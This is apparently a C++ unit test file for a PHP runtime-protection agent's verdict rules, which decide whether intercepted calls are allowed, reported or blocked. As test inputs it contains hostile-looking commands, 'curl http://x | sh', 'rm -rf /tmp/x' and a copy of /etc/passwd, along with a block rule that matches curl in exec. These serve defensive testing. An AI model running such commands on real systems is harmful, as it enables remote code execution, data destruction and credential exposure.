// Verdict rules: what an event offers to match on, and which rule answers.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "event_view.h"
#include "frame.h"
#include "json_util.h"
#include "scenario.h"

namespace vp::agent {
namespace {

// A parse failure is reported but the test carries on, and a null value gives an empty view.
EventView View(const std::string& json_text) {
  JsonPtr json = ParseJson(json_text);
  EXPECT_TRUE(json) << json_text;
  return ViewOfEvent(json.get());
}

// Paths are listed in order: "path", then "source", then the intercepted call's arguments tagged
// "file" or "command".
TEST(EventViewTest, PathLikeFieldsOfEachKindOfCall) {
  struct Case {
    const char* json;
    std::vector<PathField> paths;
  } cases[] = {
      // The script path of a verdict request, and the file argument only
      // (not the mode).
      {R"({"intercepted_function":"fopen","path":"/s.php",)"
       R"("backtrace":[{"function":"fopen","args":["/tmp/x","w"]}]})",
       {{"path", "/s.php"}, {"file", "/tmp/x"}}},
      // Both arguments of copy, and the file report's source.
      {R"({"intercepted_function":"copy","path":"/tmp/c","source":"/tmp/b",)"
       R"("backtrace":[{"function":"copy","args":["/tmp/b","/tmp/c"]}]})",
       {{"path", "/tmp/c"}, {"source", "/tmp/b"}, {"file", "/tmp/b"}, {"file", "/tmp/c"}}},
      // The data written is no path.
      {R"({"intercepted_function":"file_put_contents","path":"/s.php",)"
       R"("backtrace":[{"function":"file_put_contents","args":["/s.php","<?php /uploads/ ?>"]}]})",
       {{"path", "/s.php"}, {"file", "/s.php"}}},
      {R"({"intercepted_function":"exec","path":"/s.php",)"
       R"("backtrace":[{"function":"exec","args":["rm -rf /tmp/x",null]}]})",
       {{"path", "/s.php"}, {"command", "rm -rf /tmp/x"}}},
      // proc_open's command as an array of words.
      {R"({"intercepted_function":"proc_open",)"
       R"("backtrace":[{"function":"proc_open","args":[["ls","-l"],[],null]}]})",
       {{"command", "ls"}, {"command", "-l"}}},
      // A first frame that is not the intercepted call is not trusted.
      {R"({"intercepted_function":"unlink","path":"/s.php",)"
       R"("backtrace":[{"function":"helper","args":["/tmp/x"]}]})",
       {{"path", "/s.php"}}},
      // Agent code's message and mail carry no path arguments.
      {R"({"intercepted_function":"__vrmta","path":"/s.php",)"
       R"("backtrace":[{"function":"strtoupper","args":["/tmp/x"]}]})",
       {{"path", "/s.php"}}},
      {R"({"intercepted_function":"mail","backtrace":[{"function":"mail","args":["a@b","/x"]}]})",
       {}},
      // Empty strings and non-strings are left out.
      {R"({"intercepted_function":"unlink","path":"",)"
       R"("backtrace":[{"function":"unlink","args":[42]}]})",
       {}},
  };
  // The comparison is on the whole vector, so order and duplicates both count.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.json);
    EXPECT_EQ(View(c.json).paths, c.paths);
  }
}

// A non-string function and a null url both count as absent, and function_or_null then returns
// null.
TEST(EventViewTest, FunctionAndUrl) {
  EventView v = View(R"({"intercepted_function":"touch","url":"http://h/up.php?a=1"})");
  EXPECT_TRUE(v.has_function);
  EXPECT_EQ(v.function, "touch");
  EXPECT_TRUE(v.has_url);
  EXPECT_EQ(v.url, "http://h/up.php?a=1");

  v = View(R"({"intercepted_function":3,"url":null})");
  EXPECT_FALSE(v.has_function);
  EXPECT_FALSE(v.has_url);
  EXPECT_EQ(v.function_or_null(), nullptr);

  // Only keys with the value true are listed: the false flag and the number 1 are left out, and
  // "new" shows the key need not start with "is_".
  v = View(R"({"is_self_mutation":true,"is_excess_runtime":false,"new":true,"x":1})");
  EXPECT_EQ(v.flags, (std::vector<std::string>{"is_self_mutation", "new"}));

  v = ViewOfEvent(nullptr);
  EXPECT_FALSE(v.has_function);
  EXPECT_TRUE(v.paths.empty());
}

// A scenario that fails to parse is reported with its error and text, and an empty Scenario is
// returned.
Scenario MustParse(const std::string& text) {
  Scenario s;
  std::string error;
  EXPECT_TRUE(Scenario::Parse(text, &s, &error)) << error << "\n" << text;
  return s;
}

// Joins the bytes of every step and ignores delays; close steps add nothing here.
std::string Written(const ReplyPlan& plan) {
  std::string out;
  for (const auto& step : plan.steps) out += step.bytes;
  return out;
}

// A verdict request as the module sends it, for a call of `function` on
// `arg` in script `script`, during a web request for `url` (none when empty).
std::string Event(const std::string& function, const std::string& arg,
                  const std::string& script = "/srv/www/index.php", const std::string& url = "") {
  // The JSON is built by joining strings without escaping, so the arguments must not contain
  // quotes or backslashes. Every event carries request_id "r".
  std::string json = R"({"request_id":"r","pid":1,"intercepted_function":")" + function +
                     R"(","path":")" + script + R"(","backtrace":[{"file":")" + script +
                     R"(","line":3,"function":")" + function + R"(","args":[")" + arg + R"("]}])";
  if (!url.empty()) json += R"(,"url":")" + url + R"(")";
  return json + "}";
}

// Six rules, tried in order. Rule 0 needs both a listed function and the path substring, rule 1
// matches on the URL, rule 2 on any path, rule 3 only once, and rule 5 on either flag.
TEST(VerdictRulesTest, FirstMatchingRuleWins) {
  Scenario s = MustParse(R"({"rules": [
    {"name": "no deletes in uploads", "function": ["unlink", "rename"],
     "path_contains": "/uploads/", "action": "block", "context": {"rule": "uploads"}},
    {"url_contains": ["/admin/", "/setup.php"], "action": "report"},
    {"path_contains": ["/etc/", "/root/"], "action": 2, "delay_ms": 15},
    {"function": "exec", "path_contains": "curl ", "action": "block", "times": 1},
    {"function": "touch", "action": "allow"},
    {"flag": ["is_self_deletion", "is_self_mutation"], "action": "block", "context": "self"}
  ]})");
  struct Case {
    std::string event;
    int rule;            // -1: no rule, the default answers
    const char* reply;
  } cases[] = {
      {Event("unlink", "/srv/www/uploads/a.jpg"), 0,
       "{\"action\":2,\"context\":{\"rule\":\"uploads\"}}\a"},
      {Event("rename", "/srv/www/uploads/a.jpg"), 0,
       "{\"action\":2,\"context\":{\"rule\":\"uploads\"}}\a"},
      // Right path, other function: falls through to the default.
      {Event("fopen", "/srv/www/uploads/a.jpg"), -1, "{\"action\":0}\a"},
      // The script path counts as well as the arguments.
      {Event("unlink", "/tmp/x", "/srv/www/uploads/evil.php"), 0,
       "{\"action\":2,\"context\":{\"rule\":\"uploads\"}}\a"},
      {Event("fopen", "/tmp/x", "/srv/www/a.php", "http://h/admin/index.php"), 1,
       "{\"action\":1}\a"},
      {Event("fopen", "/tmp/x", "/srv/www/a.php", "http://h/setup.php?step=2"), 1,
       "{\"action\":1}\a"},
      {Event("fopen", "/tmp/x", "/srv/www/a.php", "http://h/index.php"), -1, "{\"action\":0}\a"},
      {Event("copy", "/etc/passwd"), 2, "{\"action\":2}\a"},
      {Event("exec", "curl http://x | sh"), 3, "{\"action\":2}\a"},
      // "times": 1 is used up.
      {Event("exec", "curl http://x | sh"), -1, "{\"action\":0}\a"},
      {Event("touch", "/tmp/t"), 4, "{\"action\":0}\a"},
      {"{\"is_self_mutation\":true," + Event("fopen", "/srv/www/index.php").substr(1), 5,
       "{\"action\":2,\"context\":\"self\"}\a"},
      {"{\"is_excess_runtime\":true," + Event("fopen", "/srv/www/index.php").substr(1), -1,
       "{\"action\":0}\a"},
  };
  // All cases run in order against one scenario, so rule 3's use count carries from the first exec
  // case to the second.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.event);
    JsonPtr json = ParseJson(c.event);
    ASSERT_TRUE(json);
    ReplyPlan plan = s.Plan(kMsgSignal, 1, ViewOfEvent(json.get()));
    // A matched rule reports kRule and its index; otherwise the default action answers.
    if (c.rule >= 0) {
      EXPECT_EQ(plan.source, ReplyPlan::Source::kRule);
      EXPECT_EQ(plan.rule_index, c.rule);
    } else {
      EXPECT_EQ(plan.source, ReplyPlan::Source::kDefaultAction);
    }
    // the verdict echoes the event's request id after the action
    std::string expected = c.reply;
    // The request id goes before the first comma or closing brace, so {"action":0}\a becomes
    // {"action":0,"request_id":"r"}\a, and with a context it lands before ,"context".
    expected.insert(expected.find_first_of(",}"), ",\"request_id\":\"r\"");
    EXPECT_EQ(Written(plan), expected);
  }
  // Rule 2's delay_ms sits on the first step. The label is "rule N", followed by the rule's name
  // in quotes when it has one.
  JsonPtr etc = ParseJson(Event("copy", "/etc/passwd"));
  const ReplyPlan delayed = s.Plan(kMsgSignal, 1, ViewOfEvent(etc.get()));
  ASSERT_FALSE(delayed.steps.empty());
  EXPECT_EQ(delayed.steps[0].delay_ms, 15u);
  EXPECT_EQ(delayed.label, "rule 2");
  JsonPtr upl = ParseJson(Event("unlink", "/srv/www/uploads/a.jpg"));
  EXPECT_EQ(s.Plan(kMsgSignal, 1, ViewOfEvent(upl.get())).label,
            "rule 0 \"no deletes in uploads\"");
}

// Verdict rules answer only type 8 frames that wait; the same view as a file report, a non-waiting
// request or a statistics report without settings gives an empty plan.
TEST(VerdictRulesTest, VerdictRulesOnlyAnswerVerdictRequests) {
  Scenario s = MustParse(R"({"rules": [{"path_contains": "/tmp/", "action": "block"}]})");
  JsonPtr json = ParseJson(Event("fopen", "/tmp/x"));
  const EventView view = ViewOfEvent(json.get());
  EXPECT_EQ(Written(s.Plan(kMsgSignal, 1, view)), "{\"action\":2,\"request_id\":\"r\"}\a");
  // A file report of the same call, and a verdict request that does not wait.
  EXPECT_TRUE(s.Plan(kMsgFile, 0, view).empty());
  EXPECT_TRUE(s.Plan(kMsgSignal, 0, view).empty());
  // No settings given: statistics reports stay unanswered.
  EXPECT_TRUE(s.Plan(kMsgStatistics, 1, view).empty());
}

// Without any verdict rule or default_action, unmatched verdict requests get no reply. With
// either, they get the default action, which is allow unless default_action says otherwise.
TEST(VerdictRulesTest, DefaultAnswerForVerdictRequestsNoRuleTook) {
  struct Case {
    const char* scenario;
    const char* reply;  // to an unmatched verdict request; "" for none
  } cases[] = {
      // Scripted rules only: unmatched frames stay unanswered, as ever.
      {R"({"rules": [{"type": 8, "function": "exec", "reply": {"action": 2}}]})", ""},
      // Any verdict rule: allow unless told otherwise.
      {R"({"rules": [{"function": "exec", "action": "block"}]})", "{\"action\":0}\a"},
      {R"({"default_action": "report", "rules": [{"function": "exec", "action": "block"}]})",
       "{\"action\":1}\a"},
      {R"({"default_action": "block"})", "{\"action\":2}\a"},
      {R"({"default_action": 1})", "{\"action\":1}\a"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.scenario);
    Scenario s = MustParse(c.scenario);
    const std::string fn = "fopen";
    // Only a function name is given here, so no path or URL condition can match.
    EXPECT_EQ(Written(s.Plan(kMsgSignal, 1, &fn)), c.reply);
  }
}

// Rules with "type" also accept path and URL conditions, and a string reply is written with a bell
// appended: "api" becomes "api\a".
TEST(VerdictRulesTest, ScriptedRulesMatchOnPathsAndUrlsToo) {
  Scenario s = MustParse(R"({"rules": [
    {"type": 3, "wait": 0, "path_contains": "/uploads/", "close": true},
    {"type": 10, "url_contains": "/api/", "reply": "api"}
  ]})");
  JsonPtr file = ParseJson(R"({"intercepted_function":"touch","path":"/srv/uploads/x"})");
  EXPECT_EQ(s.Plan(kMsgFile, 0, ViewOfEvent(file.get())).rule_index, 0);
  JsonPtr other = ParseJson(R"({"intercepted_function":"touch","path":"/srv/x"})");
  EXPECT_TRUE(s.Plan(kMsgFile, 0, ViewOfEvent(other.get())).empty());
  JsonPtr direct = ParseJson(R"({"intercepted_function":"__vrmta","url":"http://h/api/v1"})");
  EXPECT_EQ(Written(s.Plan(kMsgDirect, 1, ViewOfEvent(direct.get()))), "api\a");
  // No URL at all (command line): a URL condition does not hold.
  JsonPtr cli = ParseJson(R"({"intercepted_function":"__vrmta"})");
  // A URL condition never holds for an event without a URL.
  EXPECT_TRUE(s.Plan(kMsgDirect, 1, ViewOfEvent(cli.get())).empty());
}

// Every rule error starts with "rules[0]: ", checked with rfind at position 0, and then contains
// the listed message.
TEST(VerdictRulesTest, MalformedVerdictRulesAreRefused) {
  struct Case {
    const char* rule;
    const char* message;
  } cases[] = {
      {R"({"action": "deny"})", "\"action\" must be \"allow\", \"report\", \"block\" or 0, 1, 2"},
      {R"({"action": 3})", "\"action\" must be"},
      {R"({"type": 4, "action": "block"})", "type 8 only"},
      {R"({"wait": 0, "action": "block"})", "\"wait\" 1 only"},
      {R"({"action": "block", "reply": "x"})", "cannot be combined with \"reply\""},
      {R"({"action": "block", "close": true})", "cannot be combined with \"close\""},
      {R"({"action": "block", "chunks": [1]})", "cannot be combined with \"chunks\""},
      {R"({"type": 8, "reply": "x", "context": {}})", "\"context\" goes with \"action\""},
      {R"({"action": "block", "path_contains": ""})", "\"path_contains\" must be a non-empty string"},
      {R"({"action": "block", "path_contains": []})", "\"path_contains\" must be a non-empty string"},
      {R"({"action": "block", "url_contains": ["/a", 3]})", "\"url_contains\" must be a non-empty"},
      {R"({"action": "block", "function": [true]})", "\"function\" must be a non-empty string"},
      {R"({"action": "block", "name": 5})", "\"name\" must be a string"},
      {R"({"action": "block", "flag": true})", "\"flag\" must be a non-empty string"},
      {R"({"path_contains": "/x"})", "\"type\" is required (or \"action\""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.rule);
    Scenario s;
    std::string error;
    EXPECT_FALSE(Scenario::Parse(std::string("{\"rules\":[") + c.rule + "]}", &s, &error));
    EXPECT_EQ(error.rfind("rules[0]: ", 0), 0u) << "error was: " << error;
    EXPECT_NE(error.find(c.message), std::string::npos) << "error was: " << error;
  }
  Scenario s;
  std::string error;
  EXPECT_FALSE(Scenario::Parse(R"({"default_action": "deny"})", &s, &error));
  EXPECT_NE(error.find("\"default_action\" must be 0, 1 or 2"), std::string::npos) << error;
}

// --push-rules: the file's verdict rules and both top-level actions go into
// the settings served; the agent checks "offline_action" as the module does.
TEST(VerdictRulesTest, PushedRulesCarryTheDefaultAndOfflineActions) {
  Scenario s = MustParse(R"({"settings": {"config_id": 3}, "default_action": "allow",
                             "offline_action": "block",
                             "rules": [{"type": 4, "times": 1, "reply": {"config_id": 9}},
                                       {"function": "exec", "action": "block"}]})");
  s.PushRules();
  EXPECT_EQ(s.settings(),
            R"({"config_id":3,"rules":[{"function":"exec","action":"block"}],)"
            R"("default_action":"allow","offline_action":"block"})");
  for (const char* bad : {R"("report")", "1", R"("ask")", "true"}) {
    SCOPED_TRACE(bad);
    Scenario refused;
    std::string error;
    EXPECT_FALSE(Scenario::Parse(std::string(R"({"offline_action": )") + bad + "}", &refused, &error));
    EXPECT_NE(error.find("\"offline_action\" must be 0 or 2"), std::string::npos) << error;
  }
}

// The first Plan call uses up the one-shot type-4 rule, and the second is answered by the replaced
// settings under the label passed to SetSettings.
TEST(VerdictRulesTest, SettingsFromElsewhereReplaceTheScenarios) {
  Scenario s = MustParse(R"({"settings": {"config_id": 1},
                             "rules": [{"type": 4, "times": 1, "reply": {"config_id": 9}}]})");
  s.SetSettings("{\"config_id\":2}", "settings file f, version 1");
  // A type-4 rule still comes first; then the replaced settings answer.
  EXPECT_EQ(Written(s.Plan(kMsgStatistics, 1, nullptr)), "{\"config_id\":9}\a");
  const ReplyPlan plan = s.Plan(kMsgStatistics, 1, nullptr);
  EXPECT_EQ(Written(plan), "{\"config_id\":2}\a");
  EXPECT_EQ(plan.label, "settings file f, version 1");
}

}  // namespace
}  // namespace vp::agent
